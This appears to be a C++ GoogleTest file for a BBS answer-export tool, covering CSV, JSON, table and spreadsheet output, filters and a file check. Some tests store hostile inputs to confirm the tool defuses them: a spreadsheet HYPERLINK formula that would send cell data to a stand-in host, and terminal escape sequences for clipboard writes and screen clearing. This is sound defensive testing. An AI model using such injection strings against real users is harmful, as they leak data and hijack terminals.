// The export tool as a sysop runs it from the shell: the answers in every
// format, the filters, the check of the answer file, and its manners with
// files that other nodes hold.
#include "platform/dosfile.h"
#include "tests/support/harness.h"
#include "tests/support/xlsx.h"

#include <algorithm>
#include <cstdint>
#include <cstdlib>
#include <cstring>
#include <gtest/gtest.h>
#include <memory>
#include <nlohmann/json.hpp>
#include <set>
#include <sys/stat.h>
#include <unistd.h>

namespace {

// What one finished run left behind: the exit status and the two output streams apart, so that a
// test can ask for an empty error stream as well as for the right listing. The tests below expect
// status 0 for a listing or a check with nothing to tell, 1 for a check that found something, and
// 2 for an error.
struct result {
    int status;
    std::string out, err;
};

// Only fills in the launch and starts nothing. Tests that must watch the tool while it runs, or
// change the launch first (the program to run, standard error on a terminal), take this one; the
// others go through run_export.
launch export_run(const std::string& cwd, std::vector<std::string> args, bool terminal = false,
                  std::vector<std::pair<std::string, std::string>> env = {},
                  unsigned short columns = 80) {
    launch s;
    s.columns = columns;
    s.bin = NUXAEXPORT_BIN;
    s.cwd = cwd;
    s.args = std::move(args);
    // The tool lays out its table differently for a terminal, so a pipe is the default here and
    // columns matters only to a test that asks for a terminal.
    s.pipe = !terminal;
    s.env = std::move(env);
    return s;
}

// Runs the tool to its end before the output is taken. The program object dies with this function,
// so its texts have to go into the result by value.
result run_export(const std::string& cwd, std::vector<std::string> args, bool terminal = false,
                  std::vector<std::pair<std::string, std::string>> env = {},
                  unsigned short columns = 80) {
    program p(export_run(cwd, std::move(args), terminal, std::move(env), columns));
    int st = p.wait();
    return {st, p.out(), p.err()};
}

// Starts the tool in the BBS directory itself, where it finds the BBS without --bbs or --file.
// Tests of how the files are found call the other overload with a directory of their own.
result run_export(const e2e_bbs& b, std::vector<std::string> args = {}) {
    return run_export(b.dir.path(), std::move(args));
}

// RFC 4180 read back: quoted fields may hold commas, quotes (doubled) and
// line breaks; records end in CR LF.
std::vector<std::vector<std::string>> parse_csv(const std::string& text) {
    // Reads byte by byte with one state, inside quotes or outside. It works on bytes and not on
    // characters, so the same function reads the UTF-8 listing and the DOS bytes of --raw.
    std::vector<std::vector<std::string>> rows;
    std::vector<std::string> row;
    std::string f;
    bool quoted = false;
    for (size_t i = 0; i < text.size(); ++i) {
        char c = text[i];
        if (quoted) {
            // A doubled quote must be tried before a closing one. The text of a single quote is
            // written as four: the first opens the field, the second and third give one quote, the
            // fourth closes it. With the tests the other way round the field would close at the
            // second.
            if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
                f += '"';
                ++i;
            } else if (c == '"') {
                quoted = false;
            } else {
                f += c;
            }
        } else if (c == '"') {
            quoted = true;
        } else if (c == ',') {
            row.push_back(f);
            f.clear();
        } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
            // Only CR LF outside quotes ends a record; a CR or LF alone falls through and stays in
            // the field. A line break that the tool forgot to quote thus shows up as an extra row
            // or a broken one.
            row.push_back(f);
            f.clear();
            rows.push_back(row);
            row.clear();
            ++i;
        } else {
            f += c;
        }
    }
    // Each record's CR LF empties both f and row, so anything left over means a last record
    // without its line end or a quote that was never closed. EXPECT lets the caller go on with the
    // rows that were read.
    EXPECT_TRUE(f.empty() && row.empty() && !quoted) << "CSV does not end in a line end";
    return rows;
}

// Splits UTF-8 into characters, so that table columns can be cut out.
std::vector<std::string> chars(const std::string& s) {
    // A UTF-8 continuation byte has the top bits 10, so masking with 0xC0 gives 0x80, and it joins
    // the character before it: the two bytes C3 A4 become one entry. A continuation byte at the
    // very start has nothing to join and stands as an entry of its own.
    std::vector<std::string> v;
    for (size_t i = 0; i < s.size(); ++i) {
        if ((static_cast<unsigned char>(s[i]) & 0xC0) == 0x80 && !v.empty())
            v.back() += s[i];
        else
            v.push_back(std::string(1, s[i]));
    }
    return v;
}

// Only text that ends in a line feed counts as a line: "a\nb" gives just "a". A listing whose last
// row lacks its line end therefore comes out one row short.
std::vector<std::string> split_lines(const std::string& s) {
    std::vector<std::string> v;
    size_t at = 0;
    for (size_t e; (e = s.find('\n', at)) != std::string::npos; at = e + 1)
        v.push_back(s.substr(at, e - at));
    return v;
}

// The table's cells: the rule under the head gives each column's place.
std::vector<std::vector<std::string>> parse_table(const std::string& out) {
    // Returns the head as row 0 and the listed records after it, with the rule left out, so the
    // first record listed is rows[1]. Cells are cut by place and not by separators, because the
    // texts themselves hold spaces.
    std::vector<std::string> lines = split_lines(out);
    EXPECT_GE(lines.size(), 2u);
    // EXPECT_GE reports a short output but does not leave the function, so this return is what
    // keeps lines[1] below from reaching past the end.
    if (lines.size() < 2) return {};
    std::vector<std::pair<size_t, size_t>> cols;
    // The rule is plain ASCII where the columns lie, so its byte positions are also character
    // positions and can be used on the rows once chars() has split them.
    const std::string& rule = lines[1];
    for (size_t i = 0; i < rule.size();) {
        if (rule[i] != '-') {
            ++i;
            continue;
        }
        // One run of dashes is one column, held as a half-open range: a rule of six dashes, a
        // space and five dashes gives 0 to 6 and 7 to 12. The last run has no space behind it and
        // ends with the line.
        size_t e = rule.find(' ', i);
        if (e == std::string::npos) e = rule.size();
        cols.push_back({i, e});
        i = e;
    }
    std::vector<std::vector<std::string>> rows;
    for (size_t l = 0; l < lines.size(); ++l) {
        if (l == 1) continue;
        std::vector<std::string> c = chars(lines[l]), cells;
        for (auto [a, e] : cols) {
            std::string v;
            // A row may be shorter than the rule; the cells beyond its end come out empty.
            for (size_t i = a; i < e && i < c.size(); ++i) v += c[i];
            size_t b = v.find_first_not_of(' ');
            // Blanks at both ends go, so that a cell reads the same whether it is aligned left or
            // right. The price is that a text's own outer blanks cannot be checked through the
            // table; the CSV test does that with " blank ".
            v = b == std::string::npos ? "" : v.substr(b, v.find_last_not_of(' ') - b + 1);
            cells.push_back(v);
        }
        rows.push_back(cells);
    }
    return rows;
}

// The head's names in the order of the columns. The tests pick cells by their place in this list:
// 0 record, 1 alias, 2 name, 4 occupation, 9 nuxa1, 10 nuxa2, 11 nuxa3, 12 sl. With --all one more
// column, deleted, follows at 14. A field put in the middle would move those numbers throughout
// the file.
const std::vector<std::string> fields = {"record", "alias",   "name",     "number", "occupation",
                                         "sysop",  "bbsname", "bbsphone", "law",    "nuxa1",
                                         "nuxa2",  "nuxa3",   "sl",       "dsl"};

// One record with every field set apart, DOS letters and the characters
// CSV has to quote among them.
nuxarec full_record() {
    // The literals are split after each hex escape because such an escape takes in every hex digit
    // that follows: in one piece, the d and c of "dchen" and the last e would become part of the
    // byte's value.
    nuxarec r = bbs_answer(2, "JOHN SMITH", "John Smith");
    settext(r.occupation, "M\x84"
                          "dchen, Stra\xE1"
                          "e");
    r.sysop = 'Y';
    settext(r.bbsname, "The \"Best\" Board");
    settext(r.bbsphone, "555-999-8888");
    r.law = 'N';
    settext(r.nuxa1, "ONE\r\nTWO");
    settext(r.nuxa2, "A,B");
    settext(r.nuxa3, "LAST LINE");
    r.sl = 44;
    r.dsl = 45;
    return r;
}

// The same record as the export gives it (record 1 of the file).
const std::vector<std::string> full_values = {
    "1",   "JOHN SMITH",         "John Smith",   "2", "Mädchen, Straße",
    "Y",   "The \"Best\" Board", "555-999-8888", "N", "ONE\r\nTWO",
    "A,B", "LAST LINE",          "44",           "45"};

// GoogleTest makes a new fixture for each test, so each begins with its own BBS directory written
// afresh. SetUp has already run when the body starts: a test that changes b.setup has to call
// b.write() again for the files to follow. There is no answer file until the test writes one.
struct export_test : ::testing::Test {
    e2e_bbs b;
    void SetUp() override { b.write(); }
    void answers(const std::vector<nuxarec>& recs) {
        bbs_write_answers(b.data("nuxadata.dat"), recs);
    }
};

// The full record goes second so that its number is 1. A tool that counted from 1, or that always
// wrote 0, would fail on the first column.
TEST_F(export_test, EveryFieldInCsv) {
    answers({bbs_answer(3, "MARY-JANE", "Mary Jane"), full_record()});
    result r = run_export(b, {"--csv"});
    ASSERT_EQ(r.status, 0) << r.err;
    auto rows = parse_csv(r.out);
    ASSERT_EQ(rows.size(), 3u);
    EXPECT_EQ(rows[0], fields);
    EXPECT_EQ(rows[2], full_values);
    EXPECT_EQ(r.err, "");
}

// Comparing whole JSON objects checks more than the values: record, number, sl and dsl have to be
// numbers and not strings, and a key too many, such as deleted without --all, fails too. Text that
// is not JSON makes parse throw, which fails the test.
TEST_F(export_test, EveryFieldInJson) {
    answers({bbs_answer(3, "MARY-JANE", "Mary Jane"), full_record()});
    result r = run_export(b, {"--json"});
    ASSERT_EQ(r.status, 0) << r.err;
    nlohmann::json want = {{"record", 1},
                           {"alias", "JOHN SMITH"},
                           {"name", "John Smith"},
                           {"number", 2},
                           {"occupation", "Mädchen, Straße"},
                           {"sysop", "Y"},
                           {"bbsname", "The \"Best\" Board"},
                           {"bbsphone", "555-999-8888"},
                           {"law", "N"},
                           {"nuxa1", "ONE\r\nTWO"},
                           {"nuxa2", "A,B"},
                           {"nuxa3", "LAST LINE"},
                           {"sl", 44},
                           {"dsl", 45}};
    nlohmann::json got = nlohmann::json::parse(r.out);
    ASSERT_TRUE(got.is_array());
    ASSERT_EQ(got.size(), 2u);
    EXPECT_EQ(got[1], want);
    EXPECT_EQ(got[0]["name"], "Mary Jane");
}

TEST_F(export_test, EveryFieldInTheTable) {
    answers({bbs_answer(3, "MARY-JANE", "Mary Jane"), full_record()});
    result r = run_export(b);
    ASSERT_EQ(r.status, 0) << r.err;
    auto rows = parse_table(r.out);
    ASSERT_EQ(rows.size(), 3u);
    EXPECT_EQ(rows[0], fields);
    // The line break shows as the DOS screen shows it, never as a break.
    std::vector<std::string> want = full_values;
    // Cell 9 is nuxa1. The CR of the record shows as the note sign and the LF as the inverse
    // circle, so the row stays on one line. Had either been sent as it is, the row count above or
    // the search for CR below would catch it.
    want[9] = "ONE♪◙TWO";
    EXPECT_EQ(rows[2], want);
    EXPECT_EQ(r.out.find('\r'), std::string::npos);
}

TEST_F(export_test, TableNeverSendsControlBytes) {
    nuxarec r = bbs_answer(2, "JOHN SMITH", "John Smith");
    // The text begins with the escape sequence that clears a terminal's screen, followed by the
    // bell, DEL and one DOS letter. A caller could leave such bytes in an answer, and they must
    // not act on the sysop's terminal when the table is shown.
    settext(r.nuxa1, "\x1b[2J\x07\x7f\x84");
    answers({r});
    // Without --raw each control byte becomes the sign the DOS screen has for it; with --raw it
    // becomes a dot, while the letter's byte 0x84 goes out unchanged. In that second output
    // chars() takes 0x84 for a continuation byte and joins it to the dot before it, so the cells
    // to the right of nuxa1 are cut one place off. Only cell 9 is looked at for that reason.
    const std::vector<std::pair<std::vector<std::string>, std::string>> cases = {
        {{}, "←[2J•⌂ä"},
        {{"--raw"}, ".[2J..\x84"},
    };
    for (const auto& [args, want] : cases) {
        result t = run_export(b, args);
        ASSERT_EQ(t.status, 0) << t.err;
        auto rows = parse_table(t.out);
        ASSERT_EQ(rows.size(), 2u);
        EXPECT_EQ(rows[1][9], want);
        EXPECT_EQ(t.out.find_first_of("\x1b\x07\x7f"), std::string::npos);
    }
}

// CSV on the sysop's terminal never carries a control: stored OSC 52 (the
// clipboard), OSC 0 (the title), CSI 2J and the 8-bit OSC and ST (0x9D,
// 0x9C) show as the DOS screen shows them, or as '?' with --raw; to a pipe
// the bytes stay as they are.
TEST_F(export_test, CsvOnATerminalNeverSendsControlBytes) {
    nuxarec r = bbs_answer(2, "JOHN SMITH", "John Smith");
    settext(r.nuxa1, "A\x1b]52;c;SGVsbG8=\x07\x1b]0;t\x07Z");
    settext(r.nuxa2, "B\x1b[2J\x9d"
                     "0;t\x9cY");
    answers({r});
    const std::vector<std::pair<std::vector<std::string>, std::vector<std::string>>> cases = {
        {{"--csv"}, {"A←]52;c;SGVsbG8=•←]0;t•Z", "B←[2J¥0;t£Y"}},
        {{"--spreadsheet"}, {"A←]52;c;SGVsbG8=•←]0;t•Z", "B←[2J¥0;t£Y"}},
        {{"--csv", "--raw"}, {"A?]52;c;SGVsbG8=??]0;t?Z", "B?[2J?0;t?Y"}},
    };
    for (const auto& [args, shown] : cases) {
        result t = run_export(b.dir.path(), args, true);
        ASSERT_EQ(t.status, 0) << t.err;
        EXPECT_EQ(t.out.find_first_of("\x1b\x07\x7f\x9b\x9c\x9d"), std::string::npos)
            << args[0] << ": " << t.out;
        for (const std::string& s : shown) EXPECT_NE(t.out.find(s), std::string::npos) << s;
    }
    result piped = run_export(b, {"--csv", "--raw"});
    ASSERT_EQ(piped.status, 0) << piped.err;
    EXPECT_NE(piped.out.find("B\x1b[2J\x9d"
                             "0;t\x9cY"),
              std::string::npos); // as stored
}

// The answer file behind a link another account made is never read; the
// message names the link and its owner.
TEST_F(export_test, LinkOfAnotherAccountIsNotFollowed) {
    if (getuid() != 0) GTEST_SKIP() << "needs root to give a link to another account";
    const std::string secret = b.dir / "secret.dat";
    nuxarec r = bbs_answer(2, "TOPSECRET", "Top Secret");
    bbs_write_answers(secret, {r});
    unlink(b.data("nuxadata.dat").c_str());
    ASSERT_EQ(symlink(secret.c_str(), b.data("nuxadata.dat").c_str()), 0);
    ASSERT_EQ(lchown(b.data("nuxadata.dat").c_str(), 65534, 65534), 0);
    result t = run_export(b, {"--csv"});
    EXPECT_EQ(t.status, 2);
    EXPECT_EQ(t.out.find("TOPSECRET"), std::string::npos);
    EXPECT_NE(t.err.find(b.data("nuxadata.dat") + ": a link owned by uid 65534"), std::string::npos)
        << t.err;
}

TEST_F(export_test, CsvQuotingReadsBack) {
    // Each text goes into nuxa2 of its own record. Between them they need quoting for a comma, for
    // a quote, for CR LF and for LF alone, and they include a text that is nothing but the quote
    // sign, one with outer blanks and one that is empty.
    const std::vector<std::string> texts = {
        "plain", "a,b", "say \"hi\"", "two\r\nlines", "line\nfeed", "\"", ",", " blank ", "",
    };
    std::vector<nuxarec> recs;
    for (const std::string& t : texts) {
        nuxarec r = bbs_answer(2, "JOHN SMITH", "John Smith");
        settext(r.nuxa2, t);
        recs.push_back(r);
    }
    answers(recs);
    result r = run_export(b, {"--csv"});
    ASSERT_EQ(r.status, 0) << r.err;
    auto rows = parse_csv(r.out);
    // Has to stop the test on a mismatch, since the loop below indexes rows by the number of
    // texts. The extra one is the head; a line break left unquoted would also change this count.
    ASSERT_EQ(rows.size(), texts.size() + 1);
    for (size_t i = 0; i < texts.size(); ++i) {
        ASSERT_EQ(rows[i + 1].size(), fields.size()) << "text " << i;
        EXPECT_EQ(rows[i + 1][10], texts[i]) << "text " << i;
    }
}

TEST_F(export_test, DosLettersBecomeUnicode) {
    const std::vector<std::pair<std::string, std::string>> cases = {
        {"\x84", "ä"}, {"\xE1", "ß"}, {"\x81", "ü"}, {"\x8E", "Ä"},
        {"\x94", "ö"}, {"\x9C", "£"}, {"\xC4", "─"}, {"caf\x82", "café"},
    };
    std::vector<nuxarec> recs;
    for (const auto& [dos, text] : cases) {
        nuxarec r = bbs_answer(2, "JOHN SMITH", "John Smith");
        settext(r.occupation, dos);
        recs.push_back(r);
    }
    answers(recs);
    // The same file is listed twice: once turned into UTF-8, once with --raw, where the bytes must
    // come back exactly as they are stored.
    result utf8 = run_export(b, {"--csv"});
    result raw = run_export(b, {"--csv", "--raw"});
    ASSERT_EQ(utf8.status, 0) << utf8.err;
    ASSERT_EQ(raw.status, 0) << raw.err;
    auto rows = parse_csv(utf8.out), bytes = parse_csv(raw.out);
    ASSERT_EQ(rows.size(), cases.size() + 1);
    ASSERT_EQ(bytes.size(), cases.size() + 1);
    for (size_t i = 0; i < cases.size(); ++i) {
        EXPECT_EQ(rows[i + 1][4], cases[i].second) << "case " << i;
        EXPECT_EQ(bytes[i + 1][4], cases[i].first) << "case " << i;
    }
}

// The position in the answers call is the record number that the cases name: 0 the sysop, 1
// deleted, 2 the law answer, 3 the second answer of user 2, 4 the high number. Only the record
// column of each row is compared, so order counts as well as choice.
TEST_F(export_test, Filters) {
    nuxarec sysop = bbs_answer(2, "JOHN SMITH", "John Smith");
    sysop.sysop = 'Y';
    nuxarec gone = bbs_answer(0, "GONE", "Gone");
    nuxarec law = bbs_answer(3, "MARY-JANE", "Mary Jane");
    law.law = 'Y';
    nuxarec again = bbs_answer(2, "JOHN SMITH", "John Smith");
    // The record keeps the number in 16 signed bits, so -3 is stored as 65536 - 3 = 65533, and
    // --user 65533 has to find it.
    nuxarec high = bbs_answer(-3, "HIGH", "High Number"); // user 65533 in 16 bits
    answers({sysop, gone, law, again, high});
    // The cases with --last show that it counts records of the file before any other filter works.
    // --last 4 takes records 1 to 4 and then loses the deleted 1, which leaves three rows and not
    // four; --user 2 --last 2 takes 3 and 4 and keeps only 3. A count greater than the file, even
    // one too long for any integer type, means the whole file.
    const std::vector<std::pair<std::vector<std::string>, std::vector<std::string>>> cases = {
        {{}, {"0", "2", "3", "4"}},
        {{"--all"}, {"0", "1", "2", "3", "4"}},
        {{"--user", "2"}, {"0", "3"}},
        {{"--user", "65533"}, {"4"}},
        {{"--user=3"}, {"2"}},
        {{"--sysops"}, {"0"}},
        {{"--law"}, {"2"}},
        {{"--last", "2"}, {"3", "4"}},
        {{"--last", "4"}, {"2", "3", "4"}},
        {{"--last", "4", "--all"}, {"1", "2", "3", "4"}},
        {{"--last", "0"}, {}},
        {{"--last", "9"}, {"0", "2", "3", "4"}},
        {{"--last", "99999999999999999999999"}, {"0", "2", "3", "4"}},
        {{"--last=1"}, {"4"}},
        {{"--user", "2", "--last", "2"}, {"3"}},
        {{"--sysops", "--law"}, {}},
    };
    for (const auto& [args, want] : cases) {
        std::vector<std::string> a = args;
        // The format goes last, after the filter under test, which also shows that an option's
        // value does not swallow what follows it.
        a.push_back("--csv");
        result r = run_export(b, a);
        ASSERT_EQ(r.status, 0) << r.err;
        auto rows = parse_csv(r.out);
        ASSERT_FALSE(rows.empty());
        std::vector<std::string> got;
        for (size_t i = 1; i < rows.size(); ++i) got.push_back(rows[i][0]);
        EXPECT_EQ(got, want) << ::testing::PrintToString(args);
    }
}

TEST_F(export_test, DeletedRecordsAreMarked) {
    answers({bbs_answer(2, "JOHN SMITH", "John Smith"), bbs_answer(0, "GONE", "Gone")});
    result csv = run_export(b, {"--csv", "--all"});
    result json = run_export(b, {"--json", "--all"});
    ASSERT_EQ(csv.status, 0) << csv.err;
    auto rows = parse_csv(csv.out);
    ASSERT_EQ(rows.size(), 3u);
    // The column deleted is there only because of --all; EveryFieldInCsv holds the plain head to
    // the 14 names in fields. CSV marks with Y and N, as it does for sysop and law, while JSON
    // gives a true boolean.
    EXPECT_EQ(rows[0].back(), "deleted");
    EXPECT_EQ(rows[1].back(), "N");
    EXPECT_EQ(rows[2].back(), "Y");
    nlohmann::json got = nlohmann::json::parse(json.out);
    EXPECT_EQ(got[0]["deleted"], false);
    EXPECT_EQ(got[1]["deleted"], true);
    EXPECT_EQ(got[1]["alias"], "GONE");
}

// For a spreadsheet, a text that the spreadsheet would take for a formula
// gets a ' first, and the file starts with UTF-8's byte-order mark; --csv
// keeps the texts as they are, for scripts.
TEST_F(export_test, SpreadsheetDefusesFormulas) {
    const std::vector<std::pair<std::string, std::string>> cases = {
        {"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")",
         "'=HYPERLINK(\"http://x.example/?\"&A1,\"click\")"},
        {"@SUM(1+1)", "'@SUM(1+1)"},
        {"+1 555 0100", "'+1 555 0100"},
        {"-2+3", "'-2+3"},
        {"\tcmd", "'\tcmd"},
        {"\rcmd", "'\rcmd"},
        {"a=b", "a=b"},
        {" =1", " =1"},
        {"\n=1", "\n=1"},
        {"", ""},
        {"caf\x82", "café"},
    };
    std::vector<nuxarec> recs;
    for (const auto& c : cases) {
        nuxarec r = bbs_answer(2, "JOHN SMITH", "John Smith");
        settext(r.nuxa2, c.first);
        recs.push_back(r);
    }
    // Every text a caller gave is treated alike; a number never is.
    nuxarec odd = bbs_answer(-3, "=1+2", "-Minus");
    odd.sysop = '=';
    recs.push_back(odd);
    answers(recs);

    result sheet = run_export(b, {"--spreadsheet", "--all"});
    result plain = run_export(b, {"--csv", "--all"});
    ASSERT_EQ(sheet.status, 0) << sheet.err;
    ASSERT_EQ(plain.status, 0) << plain.err;
    const std::string bom = "\xEF\xBB\xBF";
    ASSERT_TRUE(sheet.out.starts_with(bom));
    EXPECT_FALSE(plain.out.starts_with(bom));
    auto rows = parse_csv(sheet.out.substr(bom.size())), bytes = parse_csv(plain.out);
    ASSERT_EQ(rows.size(), recs.size() + 1);
    ASSERT_EQ(bytes.size(), recs.size() + 1);
    EXPECT_EQ(rows[0], bytes[0]);
    EXPECT_EQ(rows[0][10], "nuxa2");
    for (size_t i = 0; i < cases.size(); ++i) {
        EXPECT_EQ(rows[i + 1][10], cases[i].second) << "case " << i;
        std::string as_typed = cases[i].second == "café" ? "café" : cases[i].first;
        EXPECT_EQ(bytes[i + 1][10], as_typed) << "case " << i;
    }
    // A marked text is quoted too: a spreadsheet that takes the ' for a
    // quote of its own still ends the field at the comma.
    EXPECT_NE(sheet.out.find(",\"'@SUM(1+1)\","), std::string::npos) << sheet.out;
    EXPECT_NE(sheet.out.find(",\"'-2+3\","), std::string::npos);
    EXPECT_EQ(plain.out.find("\"@SUM(1+1)\""), std::string::npos);
    const std::vector<std::string>& r = rows.back();
    EXPECT_EQ(r[1], "'=1+2");
    EXPECT_EQ(r[2], "'-Minus");
    EXPECT_EQ(r[3], "-3");
    EXPECT_EQ(r[5], "'=");
    EXPECT_EQ(r[14], "N");
    EXPECT_EQ(bytes.back()[1], "=1+2");
}

// A text that fills its field without an end is the whole field and no
// more: the bytes behind it (the levels, the next record, the end of what
// was read) never join it, in any format.
TEST_F(export_test, ATextWithoutItsEndIsItsWholeField) {
    nuxarec full = bbs_answer(2, "JOHN SMITH", "John Smith");
    // memset over the whole array leaves no zero byte in it, so nothing but the field's size can
    // stop a reader.
    std::memset(full.alias, 'A', sizeof full.alias);
    std::memset(full.nuxa3, 'Z', sizeof full.nuxa3);
    // sl lies directly behind nuxa3. A read that ran on would add a Q to the Z's, while the right
    // output gives it as the number 81 in its own column.
    full.sl = 'Q'; // letters right behind the field
    full.dsl = 'R';
    answers({full, bbs_answer(3, "MARY-JANE", "Mary Jane"), full}); // the last record too
    const std::string alias(31, 'A'), nuxa3(77, 'Z');

    result csv = run_export(b, {"--csv"});
    ASSERT_EQ(csv.status, 0) << csv.err;
    auto rows = parse_csv(csv.out);
    ASSERT_EQ(rows.size(), 4u);
    // Rows 1 and 3 are records 0 and 2, the two with full fields. The first has another record
    // behind it, the other has nothing behind it but the end of the data.
    for (size_t i : {1, 3}) {
        EXPECT_EQ(rows[i][1], alias) << "row " << i;
        EXPECT_EQ(rows[i][2], "John Smith") << "row " << i;
        EXPECT_EQ(rows[i][11], nuxa3) << "row " << i;
        EXPECT_EQ(rows[i][12], "81") << "row " << i;
    }
    result json = run_export(b, {"--json"});
    ASSERT_EQ(json.status, 0) << json.err;
    nlohmann::json got = nlohmann::json::parse(json.out);
    EXPECT_EQ(got[2]["nuxa3"], nuxa3);
    EXPECT_EQ(got[2]["alias"], alias);
    result table = run_export(b);
    ASSERT_EQ(table.status, 0) << table.err;
    auto cells = parse_table(table.out);
    ASSERT_EQ(cells.size(), 4u);
    EXPECT_EQ(cells[3][11], nuxa3);
}

TEST_F(export_test, AnswersOfARealInterview) {
    // The record is made by the door program itself and not by bbs_answer, so the export is held
    // to what a real interview stores: the typed occupation and board name come back capitalized,
    // the three lines in upper case. /L90 is the level found again as sl.
    launch s = b.run({"/S", "/L90"});
    {
        program p(s);
        ASSERT_EQ(p.dialogue({
                      {"Your Occupation\r\n:", "acme widgets\r"},
                      {"Are you a Sysop of a BBS? ", "y"},
                      {"Enter the name of your BBS\r\n:", "the wwiv board\r"},
                      {"Is your BBS Number 555-010-0002? ", "n"},
                      {"(XXX-XXX-XXXX)\r\n:", "555-999-8888\r"},
                      {"this BBS? ", "\r"},
                      {"(3 lines)\r\n:", "line, one\rline \"two\"\rx\r"},
                  }),
                  "");
        // The interview must have ended before the answers are read, and the block closes the
        // program before the export starts.
        ASSERT_EQ(p.wait(), 0);
    }
    auto recs = b.answers();
    ASSERT_EQ(recs.size(), 1u);
    const nuxarec& n = recs[0];
    result r = run_export(b, {"--json"});
    ASSERT_EQ(r.status, 0) << r.err;
    // Alias, name, number and levels are taken from the stored record, so this object alone could
    // not show that the record is right. The checks after the comparison therefore pin the alias,
    // number and sl to fixed values.
    nlohmann::json want = {{"record", 0},
                           {"alias", gettext(n.alias)},
                           {"name", gettext(n.name)},
                           {"number", static_cast<int>(n.number)},
                           {"occupation", "Acme Widgets"},
                           {"sysop", "Y"},
                           {"bbsname", "The WWIV Board"},
                           {"bbsphone", "555-999-8888"},
                           {"law", "N"},
                           {"nuxa1", "LINE, ONE"},
                           {"nuxa2", "LINE \"TWO\""},
                           {"nuxa3", "X"},
                           {"sl", n.sl},
                           {"dsl", n.dsl}};
    EXPECT_EQ(nlohmann::json::parse(r.out), nlohmann::json::array({want}));
    EXPECT_EQ(want["alias"], "JOHN SMITH");
    EXPECT_EQ(want["number"], 2);
    EXPECT_EQ(want["sl"], 90);

    result csv = run_export(b, {"--csv"});
    auto rows = parse_csv(csv.out);
    ASSERT_EQ(rows.size(), 2u);
    EXPECT_EQ(rows[1][9], "LINE, ONE");
    EXPECT_EQ(rows[1][10], "LINE \"TWO\"");
}

// ---- The check ------------------------------------------------------------

std::vector<nuxarec> johns(size_t n) {
    // Answers of user 2 under the right name, which the check has nothing to say against. Any
    // report on such a list comes from its length or from what a case changed in it.
    return std::vector<nuxarec>(n, bbs_answer(2, "JOHN SMITH", "John Smith"));
}

// The report is compared as a whole, so a line too many fails a case just as a missing one does.
struct check_case {
    const char* what;
    std::vector<nuxarec> recs;
    std::string tail; // bytes after the whole records
    std::string want; // the whole report
};

// The cases count on the three users of the fixture's list, of whom user 2 is John Smith and user
// 3 Mary Jane. r is assigned anew before each use, so no damage is carried from one case into the
// next.
std::vector<check_case> check_cases() {
    std::vector<check_case> v;
    nuxarec r;

    v.push_back({"number beyond the list",
                 {bbs_answer(3, "MARY-JANE", "Mary Jane"), bbs_answer(4, "NOBODY", "No Body")},
                 "",
                 "record 1: user number 4 lies beyond the user list (3 users); maintenance "
                 "drops it\n"});
    v.push_back({"real name differs in case",
                 {bbs_answer(2, "JOHN SMITH", "JOHN SMITH")},
                 "",
                 "record 0: user number 2: real name \"JOHN SMITH\" is not the user's \"John "
                 "Smith\"; maintenance drops it\n"});
    // The check shows the number with its sign, as -3, although --user looks for the same record
    // as 65533. It also gives one reason only: the name is not complained of on top, and the next
    // case expects the same line when there is no name at all.
    v.push_back({"negative number",
                 {bbs_answer(-3, "WHO", "Who")},
                 "",
                 "record 0: user number -3 is no user of the list; maintenance drops it\n"});
    v.push_back({"negative number, no name to compare",
                 {bbs_answer(-3, "", "")},
                 "",
                 "record 0: user number -3 is no user of the list; maintenance drops it\n"});
    // The tail starts right behind one whole record, and byte 364 is thus also the size of a
    // record. The next case goes to the other edge: 363 bytes are one short of a record, so the
    // file has no whole one.
    v.push_back({"partial record",
                 {bbs_answer(2, "JOHN SMITH", "John Smith")},
                 std::string(100, 'x'),
                 "partial record of 100 bytes at byte 364; the reader does not show it and "
                 "maintenance leaves it out\n"});
    v.push_back({"only a partial record",
                 {},
                 std::string(363, '\0'),
                 "partial record of 363 bytes at byte 0; the reader does not show it and "
                 "maintenance leaves it out\n"});

    r = bbs_answer(2, "JOHN SMITH", "John Smith");
    std::memset(r.bbsphone, '5', sizeof r.bbsphone);
    v.push_back({"text without its end",
                 {bbs_answer(3, "MARY-JANE", "Mary Jane"), r},
                 "",
                 "record 1: bbsphone is not terminated inside its 13 bytes\n"});
    // nuxa3 is filled before alias here, but the report has alias first: its lines follow the
    // order of the fields in the record.
    r = bbs_answer(2, "JOHN SMITH", "John Smith");
    std::memset(r.nuxa3, 'Z', sizeof r.nuxa3);
    std::memset(r.alias, 'A', sizeof r.alias);
    v.push_back({"two texts without their ends",
                 {r},
                 "",
                 "record 0: alias is not terminated inside its 31 bytes\n"
                 "record 0: nuxa3 is not terminated inside its 77 bytes\n"});

    // Records 0 to 1001 exist and only 1000 is reported, for the last record is left out of this
    // complaint. So it is with 1005 records, where the report ends at 1003 and not at 1004. Two
    // records past 999 are therefore the fewest that bring the line up.
    v.push_back({"record past what Retrieve reaches", johns(1002), "",
                 "record 1000: the reader's Retrieve takes at most 3 digits and cannot reach "
                 "it; page with N and P\n"});
    v.push_back({"records past what Retrieve reaches", johns(1005), "",
                 "records 1000 to 1003: the reader's Retrieve takes at most 3 digits and cannot "
                 "reach them; page with N and P\n"});
    // A retrieve of deleted record 999 goes on to record 1000.
    std::vector<nuxarec> gap = johns(1003);
    gap[999].number = 0;
    v.push_back({"deleted record before the limit", gap, "",
                 "record 1001: the reader's Retrieve takes at most 3 digits and cannot reach "
                 "it; page with N and P\n"});

    // Puts all kinds into one file to fix the order of the report: first what is wrong with the
    // records, the unended text before the number, then the partial record, then the reach of
    // Retrieve. The partial record begins at 1002 * 364 = 364728.
    r = bbs_answer(4, "NOBODY", "No Body");
    std::memset(r.nuxa1, 'Q', sizeof r.nuxa1);
    std::vector<nuxarec> many = johns(1002);
    many[1000] = r;
    v.push_back({"every kind at once", many, "xyz",
                 "record 1000: nuxa1 is not terminated inside its 77 bytes\n"
                 "record 1000: user number 4 lies beyond the user list (3 users); maintenance "
                 "drops it\n"
                 "partial record of 3 bytes at byte 364728; the reader does not show it and "
                 "maintenance leaves it out\n"
                 "record 1000: the reader's Retrieve takes at most 3 digits and cannot reach "
                 "it; page with N and P\n"});
    return v;
}

// The bytes of the records just as they lie in the file, so that a tail which is no whole record
// can be put behind them. An empty list gives an empty string, and a case may then consist of its
// tail alone.
std::string image(const std::vector<nuxarec>& recs) {
    return std::string(reinterpret_cast<const char*>(recs.data()), recs.size() * sizeof(nuxarec));
}

TEST_F(export_test, CheckFindsEachKindOfProblem) {
